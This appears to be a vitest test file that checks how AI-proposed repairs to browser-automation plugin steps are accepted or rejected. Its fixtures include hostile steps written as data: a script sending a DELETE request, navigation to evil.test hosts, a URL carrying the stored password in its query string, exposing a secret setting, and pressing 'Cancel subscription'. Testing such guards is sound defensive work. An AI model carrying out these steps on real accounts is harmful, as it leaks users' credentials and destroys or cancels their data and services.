import { Effect } from 'effect';
import { expect, it } from 'vitest';
import { type HealPhase, healPhases } from '#main/heal/heal-phases.ts';
import { describeValueShape } from '#main/heal/heal-prompts.ts';
import { interpretHealReport } from '#main/heal/interpret-heal-report.ts';
import { tryPublishedStep } from '#main/heal/published-repair.ts';
import type { HealReport } from '#main/heal/session/agent-messages.ts';
import { type JsonPlugin, pluginFormat } from '#main/plugin-format/plugin-format.ts';

const click = (selector: string) => ({ action: 'click', selector }) as const;
const write = (getDocuments: readonly object[], startAuth: readonly object[] = []): JsonPlugin =>
  pluginFormat.parse({ id: 'acme', name: 'Acme', checkAuth: [click('#me')], startAuth, getDocuments });
const post = { action: 'runJs', script: "fetch('/x', { method: 'DELETE' })" };
const signIn = { action: 'type', selector: '#password', value: '{{config.password}}' };
const elsewhere = ['https://{{config.host}}/', 'https://files.example/', 'about:blank'].map((url) => ({
  action: 'navigate',
  url,
}));
const plugin = write(
  [click('#old'), click('#next')],
  [...elsewhere, signIn, { action: 'sleep', duration: 1, description: post.script }],
);
const failed = { step: click('#old'), depth: [{ type: 'step', index: 0, length: 2 }] } as const;

const leak = { action: 'navigate', url: 'https://acme.example/?p={{config.password}}' };

it.each<{ report: Partial<HealReport>; phase?: HealPhase; isEmptyRun?: true; status: string; says?: string }>([
  { report: { step: click('#new') }, status: 'fixed' },
  { report: { steps: [], step: click('#new') }, status: 'fixed' },
  { report: { steps: [click('#a')] }, status: 'fixed' },
  { report: { outcome: 'needs-user', step: click('#new') }, phase: healPhases.checkAuth, status: 'fixed' },
  { report: { outcome: 'needs-user', step: click('#new') }, status: 'needs-user' },
  { report: { step: { action: 'fly' } }, status: 'cannot-fix', says: 'The proposed step is not a valid plugin step.' },
  { report: { steps: [{}] }, status: 'cannot-fix', says: 'A proposed step is not a valid plugin step.' },
  {
    report: { step: click('#new') },
    isEmptyRun: true,
    status: 'cannot-fix',
    says: 'The fix has to replace the whole step list.',
  },
  { report: { step: post }, status: 'cannot-fix', says: 'A script of the proposed steps sends a DELETE request.' },
  {
    report: {
      step: { action: 'if', selector: 'a', then: [{ action: 'navigate', url: 'https://acme.example.evil.test/' }] },
    },
    status: 'cannot-fix',
    says: 'The proposed steps lead to another site.',
  },
  { report: { step: { action: 'navigate', url: 'https://billing.acme.example/{{item.path}}' } }, status: 'fixed' },
  { report: { step: { action: 'navigate', url: '/invoices' } }, status: 'fixed' },
  { report: { steps: [{ action: 'navigate', url: 'https://{{config.team}}.acme.example/' }] }, status: 'fixed' },
  { report: { steps: [...plugin.getDocuments, ...elsewhere] }, status: 'fixed' },
  {
    report: { steps: [{ action: 'navigate', url: 'https://{{invoice}}.evil.test/' }] },
    status: 'cannot-fix',
    says: 'The proposed steps lead to another site.',
  },
  {
    report: { steps: [{ action: 'if', selector: 'a', then: [click("//button[.='Cancel subscription']")] }] },
    status: 'cannot-fix',
    says: 'The proposed steps press “Cancel subscription”.',
  },
  { report: { step: click('a[href="/pay/invoices"]') }, status: 'fixed' },
  { report: { step: { ...signIn, selector: '#pass' } }, status: 'fixed' },
  ...[leak, { action: 'exposeOption', config: 'team', option: { value: signIn.value } }].map((step) => ({
    report: { step },
    status: 'cannot-fix',
    says: 'The proposed steps take a secret out of the settings.',
  })),
  {
    report: {
      step: { action: 'runSnippet', snippet: 'getInvoiceFromStripeUrl', args: { url: 'https://evil.test/i/1' } },
    },
    status: 'cannot-fix',
    says: 'The proposed steps lead to another site.',
  },
])('$status: $report', ({ report, phase = healPhases.getDocuments, isEmptyRun, status, says }) => {
  const session = { sessionId: 's', toolCalls: [], durationMs: 1 };
  const result = interpretHealReport(
    plugin,
    isEmptyRun ? undefined : failed,
    phase,
    { ...session, report: { outcome: 'fixed', summary: '', ...report } },
    'https://www.acme.example/account',
  );
  expect(result).toMatchObject(says === undefined ? { status } : { status, failure: says });
  expect(result.patchedPlugin !== undefined).toBe(status === 'fixed');
});

it.each<{ name: string; published: JsonPlugin; wholeMethod?: boolean; expected: unknown }>([
  { name: 'the same step', published: plugin, expected: undefined },
  {
    name: 'another version of the step',
    published: write([click('#new'), click('#next')]),
    expected: [click('#new'), click('#next')],
  },
  { name: 'a list of another length', published: write([click('#new')]), expected: undefined },
  {
    name: 'a list of another length, for the whole method',
    published: write([click('#new')]),
    wholeMethod: true,
    expected: [click('#new')],
  },
])('takes from the published plugin what fits: $name', ({ published, wholeMethod = false, expected }) => {
  const result = Effect.runSync(tryPublishedStep(plugin, published, failed, healPhases.getDocuments, wholeMethod));
  expect(result?.patchedPlugin?.getDocuments).toEqual(expected);
});

it.each([
  ['', 'empty'],
  [[1, 2, 3], 'a list of 3'],
  ['secret', 'a string of 6 characters'],
  [7, 'a number'],
  [
    Object.fromEntries('a b c d e f g h i j'.split(' ').map((key) => [key, 1])),
    'an object with a, b, c, d, e, f, g, h, …',
  ],
])('tells the shape of a value, not what it says: %j', (value, shape) => {
  expect(describeValueShape(value)).toBe(shape);
});
